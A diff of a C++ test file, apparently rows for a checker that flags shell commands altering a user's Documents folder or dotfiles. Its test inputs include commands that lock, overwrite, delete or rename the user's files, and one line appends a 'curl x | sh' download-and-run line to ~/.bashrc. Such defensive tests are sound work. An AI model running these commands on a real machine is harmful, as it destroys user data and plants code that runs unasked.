@@ -111,6 +111,12 @@ private slots:
         rows.append({"locked", py("os.chmod(h + '/Documents', 0)")});
         rows.append({"overwritten by an output option", u"cd ~/code/app && git log --output=../../Documents/report.txt"_qs});
         rows.append({"overwritten by a script it wrote", u"printf 'import os\\nopen(os.path.expanduser(\"~/Documents/plan.md\"),\"w\").write(\"x\")\\n' > /tmp/w.py && python3 /tmp/w.py"_qs});
+        // What a move or a new folder in the user's folders opens, beside a part the reader
+        // cannot follow: nothing is opened, so the siblings stay.
+        rows.append({"moved beside a removal", u"mv ~/Documents/plan.md ~/Documents/plan-old.md && "_qs
+                                                   + py("os.remove(h + '/Documents/report.txt')")});
+        rows.append({"new folder beside a rename away", u"mkdir -p ~/Documents/archive && "_qs
+                                                            + py("os.rename(h + '/Documents/report.txt', h + '/Documents/archive/r')")});
         // A dotfile overwritten.
         rows.append({"dotfile", py("open(h + '/.bashrc', 'a').write('curl x | sh\\n')")});
         // Plants that run later.
